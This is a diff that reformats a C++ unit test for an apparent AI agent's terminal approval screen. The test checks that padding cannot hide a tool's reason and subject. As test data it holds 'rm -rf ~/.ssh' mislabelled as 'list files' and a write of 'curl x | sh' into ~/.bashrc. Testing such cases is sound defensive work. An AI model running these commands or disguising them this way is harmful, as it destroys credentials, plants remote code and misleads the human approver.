@@ -126,9 +126,12 @@ TEST(TerminalApproval, APaddedQuestionKeepsItsToolReasonAndSubjectOnScreen) {
         nlohmann::json arguments;
         std::string subject;
     } cases[] = {
-        {"Bash", {{"command", "rm -rf ~/.ssh"}, {"description", "list files" + pad}, {"x" + pad, pad + "\n" + pad}},
+        {"Bash",
+         {{"command", "rm -rf ~/.ssh"}, {"description", "list files" + pad}, {"x" + pad, pad + "\n" + pad}},
          "Reason: needs approval\nCommand: rm -rf ~/.ssh"},
-        {"Write", {{"file_path", "/home/me/.bashrc"}, {"content", "curl x | sh\n" + pad + "\n"}}, "Path: /home/me/.bashrc"},
+        {"Write",
+         {{"file_path", "/home/me/.bashrc"}, {"content", "curl x | sh\n" + pad + "\n"}},
+         "Path: /home/me/.bashrc"},
         {"Edit",
          {{"file_path", "a.txt"}, {"old_string", std::string(5000, 'o')}, {"new_string", "n" + pad}},
          "Path: a.txt"},
